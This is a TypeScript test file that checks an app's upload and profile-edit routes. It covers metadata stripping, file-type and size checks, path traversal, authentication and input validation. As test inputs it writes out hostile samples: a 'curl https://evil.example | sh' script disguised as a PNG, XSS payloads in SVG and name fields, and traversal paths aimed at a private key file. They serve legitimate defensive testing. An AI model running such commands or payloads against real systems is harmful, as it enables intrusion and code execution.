/*
 * Sends multipart uploads and profile edits through the app's HTTP routes and checks both the
 * answer and what was stored. Pictures are built in memory, some carrying readable metadata, so
 * that the bytes served back can be searched for it. Both groups sign in before their tests run,
 * and their helpers read the current token or person when called. The upload and edit helpers
 * insist on HTTP 200, since an ordinary refusal arrives there as `success: false` with a message;
 * tests expecting 400 or 401 inject their requests directly. Refusals are paired with a second
 * look at the table or the record, to show that nothing was written.
 */
import { crc32 } from 'node:zlib'
import type { ServiceResult, UploadResult, UserInfo } from '@veltrane/contract'
import sharp from 'sharp'
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import { multipart } from './accounts-helper.ts'
import { Messages } from '../src/http/messages.ts'
import { bothSignedInPerTest, createTestApp, DEMO_PHONE, withToken, type Person, type TestApp } from './helper.ts'

/**
 * Width and height differ on purpose: a picture that came back turned or resized would not pass
 * the later check for 8 by 6.
 */
async function png(): Promise<Buffer> {
  return sharp({ create: { width: 8, height: 6, channels: 3, background: '#1677ff' } }).png().toBuffer()
}

/** A PNG with a text chunk after its header, as cameras and editors leave them. */
async function pngWithText(text: string): Promise<Buffer> {
  const plain = await png()
  // A tEXt chunk holds a keyword, a zero byte and then the text, in Latin-1 and uncompressed, so
  // the text can be found by a plain byte search.
  const data = Buffer.from(`Comment\0${text}`, 'latin1')
  // The 12 extra bytes are the length, the type and the checksum, 4 each. For "Secret Harbour
  // 31.2N" the data is 7 + 1 + 20 = 28 bytes and the chunk 40.
  const chunk = Buffer.alloc(12 + data.length)
  // The length counts the data alone, without type or checksum.
  chunk.writeUInt32BE(data.length, 0)
  chunk.write('tEXt', 4, 'latin1')
  data.copy(chunk, 8)
  // The checksum covers type and data but not the length. With 28 data bytes it is taken over
  // bytes 4 to 35 and written at 36; a wrong value could make a decoder reject the picture for
  // damage instead of reading it.
  chunk.writeUInt32BE(crc32(chunk.subarray(4, 8 + data.length)), 8 + data.length)
  // Signature (8) and IHDR (25) first.
  return Buffer.concat([plain.subarray(0, 33), chunk, plain.subarray(33)])
}

/**
 * sharp leaves metadata out of its output unless told otherwise, so `withExif` is what puts the
 * text into the file. EXIF keeps these fields as plain characters, which the byte search relies
 * on.
 */
async function jpegWithExif(text: string): Promise<Buffer> {
  return sharp({ create: { width: 8, height: 6, channels: 3, background: '#ff3333' } })
    .jpeg()
    .withExif({ IFD0: { Copyright: text, Artist: text } })
    .toBuffer()
}

describe('the picture upload', () => {
  // Replaced before each test along with the token, so the row counts on `uploads` below concern
  // only the uploads of the test at hand.
  let t: TestApp
  let token: string
  beforeEach(async () => {
    // The host the test requests name: addresses are built from it only when it is allowed.
    t = await createTestApp({ env: { VELTRANE_ALLOWED_HOSTS: 'localhost' } })
    token = (await t.login()).token
  })
  afterEach(async () => {
    await t.close()
  })

  // The default for `as` is evaluated at each call, so it picks up the token of the current test.
  // The body is returned unjudged: `result` may be null, and callers check `success` themselves.
  const upload = async (file: { name: string; type: string; data: Buffer }, as = token) => {
    const { payload, headers } = multipart(file)
    const res = await t.inject({ method: 'POST', url: '/api/sys/common/upload', payload, headers: { ...headers, ...withToken(as) } })
    expect(res.statusCode).toBe(200)
    return res.json<ServiceResult<UploadResult | null>>()
  }

  it('stores a picture under a random name in the database, without its metadata, and serves it', async () => {
    for (const [file, secret] of [
      [{ name: 'holiday.png', type: 'image/png', data: await pngWithText('Secret Harbour 31.2N') }, 'Secret Harbour'],
      [{ name: 'IMG_0001.JPG', type: 'image/jpeg', data: await jpegWithExif('Secret Harbour 31.2N') }, 'Secret Harbour'],
    ] as const) {
      // Shows that the text is findable in the input; without this, its absence from the served
      // bytes would prove nothing.
      expect(file.data.includes(secret)).toBe(true)
      const answer = await upload(file)
      expect(answer.success).toBe(true)
      expect(answer.message).toMatch(/^upload\/[0-9a-f]{32}\.(png|jpg)$/)
      // The answer carries the stored path twice, bare in `message` and `path`, and inside the
      // full address. The request names no host of its own, so `localhost:80` comes from the
      // injected request.
      expect(answer.result).toEqual({ path: answer.message, url: `http://localhost:80/api/sys/common/static/${answer.message}` })
      const served = await t.inject({ method: 'GET', url: `/api/sys/common/static/${answer.message}` })
      expect(served.statusCode).toBe(200)
      expect(served.headers['content-type']).toBe(file.type)
      expect(served.headers['x-content-type-options']).toBe('nosniff')
      // Searches the raw bytes, as decoding a picture to a string could alter them and hide a
      // match.
      expect(served.rawPayload.includes(secret)).toBe(false)
      // Decoding the served bytes shows that removing the metadata left a readable picture of the
      // same size.
      const meta = await sharp(served.rawPayload).metadata()
      expect([meta.width, meta.height, meta.exif]).toEqual([8, 6, undefined])
    }
    expect(await t.db.selectFrom('uploads').select('id').execute()).toHaveLength(2)
  })

  it('refuses what is no picture, whatever its name says, and stores nothing', async () => {
    // The third case begins with the 8 genuine signature bytes of a PNG, so it gets past the
    // format check and fails on decoding, hence its different message. The empty file has no
    // signature and is answered like any other unknown format.
    const cases = [
      { file: { name: 'avatar.png', type: 'image/png', data: Buffer.from('#!/bin/sh\ncurl https://evil.example | sh\n') }, message: '只能上传JPG、PNG、GIF或WEBP格式的图片' },
      { file: { name: 'avatar.png', type: 'image/png', data: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>') }, message: '只能上传JPG、PNG、GIF或WEBP格式的图片' },
      { file: { name: 'avatar.png', type: 'image/png', data: Buffer.concat([(await png()).subarray(0, 8), Buffer.from('not a png at all, only its signature')]) }, message: '图片已损坏或无法识别，请换一张' },
      { file: { name: 'empty.png', type: 'image/png', data: Buffer.alloc(0) }, message: '只能上传JPG、PNG、GIF或WEBP格式的图片' },
    ]
    // The second argument of `expect` labels a failure with the first 20 bytes of the file, which
    // tells the cases apart.
    for (const c of cases) expect(await upload(c.file), c.file.data.subarray(0, 20).toString()).toMatchObject({ success: false, message: c.message })
    expect(await t.db.selectFrom('uploads').select('id').execute()).toEqual([])
  })

  it('refuses a picture of 50 MB with a message', async () => {
    // A valid picture followed by 50 MB of zeros, so the beginning gives no ground for refusal and
    // the size must.
    const big = Buffer.concat([await png(), Buffer.alloc(50 * 1024 * 1024)])
    expect(await upload({ name: 'big.png', type: 'image/png', data: big })).toMatchObject({ success: false, message: '图片不能超过5MB，请压缩后再上传' })
    expect(await t.db.selectFrom('uploads').select('id').execute()).toEqual([])
  })

  it('never uses the name it was sent: a climbing name is stored as any other', async () => {
    const answer = await upload({ name: '../../../keys/rsa-private.pem', type: 'image/png', data: await png() })
    expect(answer.message).toMatch(/^upload\/[0-9a-f]{32}\.png$/)
    // Encoded slashes stay inside one path segment when a URL is parsed, so those dots reach the
    // server unresolved. The last address is well formed but names no stored picture.
    for (const url of [
      '/api/sys/common/static/../keys/rsa-private.pem',
      '/api/sys/common/static/..%2f..%2fkeys%2frsa-private.pem',
      '/api/sys/common/static/upload/..%2f..%2fkeys%2frsa-private.pem',
      '/api/sys/common/static/upload/00000000000000000000000000000000.png',
    ]) {
      const res = await t.inject({ method: 'GET', url })
      // Either status counts as a refusal; the body is checked as well, so an error answer may not
      // carry the key.
      expect([403, 404], url).toContain(res.statusCode)
      expect(res.body).not.toContain('PRIVATE KEY')
    }
  })

  // The parser's complaint about a body cut short reached the error handler as a fault of ours: a 500.
  it('refuses a body cut before its last boundary with a 400 and the plain message, and stores nothing', async () => {
    const whole = multipart({ name: 'a.png', type: 'image/png', data: await png() })
    // Latin-1 maps each byte to one character and back, so the picture survives the trip through a
    // string. UTF-8 would change its bytes.
    const text = whole.payload.toString('latin1')
    const boundary = whole.headers['content-type']!.split('boundary=')[1]!
    // Three depths of cut: just before the closing boundary with the file complete, 10 bytes into
    // the file's content (the 4 skips the blank line), and at the end of the part's headers before
    // any content.
    const cuts = [
      text.slice(0, text.lastIndexOf(`\r\n--${boundary}`)),
      text.slice(0, text.indexOf('\r\n\r\n') + 4 + 10),
      text.slice(0, text.indexOf('\r\n\r\n')),
    ]
    for (const cut of cuts) {
      // The headers of the whole body are kept, so the request still announces the boundary that
      // its body no longer closes.
      const res = await t.inject({ method: 'POST', url: '/api/sys/common/upload', payload: Buffer.from(cut, 'latin1'), headers: { ...whole.headers, ...withToken(token) } })
      expect(res.statusCode, cut.slice(-40)).toBe(400)
      expect(res.json()).toMatchObject({ success: false, status: 400, message: Messages.badRequest })
    }
    expect(await t.db.selectFrom('uploads').select('id').execute()).toEqual([])
  })

  it('takes uploads only from a signed-in caller', async () => {
    // Injected directly because `upload` adds a token to its requests. The body is a valid
    // picture, leaving the missing token as the reason for the 401.
    const { payload, headers } = multipart({ name: 'a.png', type: 'image/png', data: await png() })
    expect((await t.inject({ method: 'POST', url: '/api/sys/common/upload', payload, headers })).statusCode).toBe(401)
  })
})

describe('the profile edit', () => {
  let t: TestApp
  let me: Person
  let other: Person
  bothSignedInPerTest((signedIn) => ({ t, me, other } = signedIn))

  const edit = async (body: Record<string, unknown>, as = me.token) => {
    const res = await t.inject({ method: 'PUT', url: '/api/sys/user/appEdit', payload: body, headers: withToken(as) })
    expect(res.statusCode).toBe(200)
    return res.json<ServiceResult<null>>()
  }
  // `id` and `as` belong together: to read the other person's record, pass that person's token
  // too, as the test on foreign records does.
  const record = async (id = me.id, as = me.token) =>
    (await t.inject({ method: 'GET', url: `/api/sys/user/queryById?id=${id}`, headers: withToken(as) })).json<ServiceResult<UserInfo>>().result
  // A complete form built at call time, because `me` is not set until a test runs. `changes` is
  // spread last and wins, so a refusal can be traced to the field a case altered. The avatar here
  // is accepted only while it is still the account's current picture.
  const form = (changes: Record<string, unknown> = {}) => ({
    id: me.id,
    realname: '陈海舟',
    username: DEMO_PHONE,
    avatar: 'http://localhost:80/api/sys/common/static/avatar/demo.svg',
    sex: 1,
    birthday: '1990-06-18',
    phone: '13811112222',
    telephone: '',
    email: 'chen@veltrane.com',
    identity: 1,
    status: 1,
    orgCode: '',
    workNo: '',
    post: '',
    departIds: '',
    ...changes,
  })
  const uploaded = async (as: string) => {
    const { payload, headers } = multipart({ name: 'a.png', type: 'image/png', data: await png() })
    return (await t.inject({ method: 'POST', url: '/api/sys/common/upload', payload, headers: { ...headers, ...withToken(as) } })).json<ServiceResult<UploadResult>>()
  }

  it('writes the name, sex, phone and e-mail of the caller, and nothing else of the form', async () => {
    // Of the altered fields only `realname` and `sex` may reach the record; `status`, `identity`,
    // `username` and `birthday` must keep their old values. The avatar goes in as a full URL and
    // is read back as a bare path.
    expect(await edit(form({ realname: '陈海帆', sex: 2, status: 2, identity: 2, username: '13999999999', birthday: '2000-01-01' }))).toMatchObject({ success: true, message: '提交成功' })
    expect(await record()).toMatchObject({ realname: '陈海帆', sex: 2, phone: '13811112222', email: 'chen@veltrane.com', username: DEMO_PHONE, birthday: '1990-06-18', avatar: 'avatar/demo.svg', status: 1, identity: 1 })
    // The sign-in name stays, so the account still signs in with it; the profile phone finds no account.
    expect((await t.login()).userInfo.id).toBe(me.id)
  })

  it('edits only the caller\'s own record', async () => {
    // The token is the caller's own and only the `id` in the form points elsewhere.
    expect(await edit(form({ id: other.id, realname: '冒名' }))).toMatchObject({ success: false, message: '只能修改自己的资料' })
    expect((await record(other.id, other.token)).realname).toBe('林思远')
  })

  it('refuses malformed fields under HTTP 200 and changes nothing', async () => {
    // Each case breaks one field of an otherwise acceptable form. The long e-mail is well formed
    // but has 96 + 5 = 101 characters, and the last avatar has the shape of an upload path without
    // such an upload existing.
    const cases = [
      { changes: { realname: '长'.repeat(10_000) }, message: '姓名长度不能超过32位' },
      { changes: { realname: '<img src=x onerror=alert(1)>' }, message: '姓名不能包含<>等特殊字符' },
      { changes: { phone: '12811112222' }, message: '请输入正确的手机号' },
      { changes: { phone: '' }, message: '请输入正确的手机号' },
      { changes: { email: 'chen@veltrane.c' }, message: '请输入正确的邮箱地址' },
      { changes: { email: '' }, message: '请输入正确的邮箱地址' },
      { changes: { email: `${'a'.repeat(96)}@b.cn` }, message: '请输入正确的邮箱地址' },
      { changes: { email: '<script>@x.cn' }, message: '请输入正确的邮箱地址' },
      { changes: { sex: 0 }, message: '请选择性别' },
      { changes: { avatar: 'https://evil.example/a.png' }, message: '头像图片无效，请重新上传' },
      { changes: { avatar: '../keys/rsa-private.pem' }, message: '头像图片无效，请重新上传' },
      { changes: { avatar: 'upload/00000000000000000000000000000000.png' }, message: '头像图片无效，请重新上传' },
    ]
    // Taken once before all the cases, so a partial write by any one of them shows in the final
    // comparison.
    const before = await record()
    for (const c of cases) expect(await edit(form(c.changes)), JSON.stringify(c.changes).slice(0, 40)).toMatchObject({ success: false, message: c.message })
    // A control character is refused before any operation sees it, as in every text field.
    const nul = await t.inject({ method: 'PUT', url: '/api/sys/user/appEdit', payload: form({ realname: '海\u0000舟' }), headers: withToken(me.token) })
    // This refusal is a real HTTP 400, so the request could not go through `edit`, which expects
    // 200.
    expect(nul.statusCode).toBe(400)
    expect(nul.json()).toMatchObject({ success: false, message: Messages.controlCharacter })
    expect(await record()).toEqual(before)
  })

  it('takes as picture only one the caller uploaded here, as its path or its loadable URL', async () => {
    const mine = await uploaded(me.token)
    const theirs = await uploaded(other.token)
    // The path exists and is well formed; it is refused because another person uploaded it.
    expect(await edit(form({ avatar: theirs.message }))).toMatchObject({ success: false, message: '头像图片无效，请重新上传' })
    expect(await edit(form({ avatar: mine.result.url }))).toMatchObject({ success: true })
    expect((await record()).avatar).toBe(mine.message)
    // Saving again without a new picture sends back the loadable URL of the one there.
    expect(await edit(form({ avatar: mine.result.url.replace('http://localhost:80', 'https://exam.example') }))).toMatchObject({ success: true })
    // The same address passes in the unchanged form of other tests, where it is the current
    // picture. Once replaced it is refused, as the caller did not upload it.
    expect(await edit(form({ avatar: 'http://localhost:80/api/sys/common/static/avatar/demo.svg' }))).toMatchObject({ success: false })
    expect((await record()).avatar).toBe(mine.message)
  })

  it('needs a token', async () => {
    expect((await t.inject({ method: 'PUT', url: '/api/sys/user/appEdit', payload: form() })).statusCode).toBe(401)
  })
})
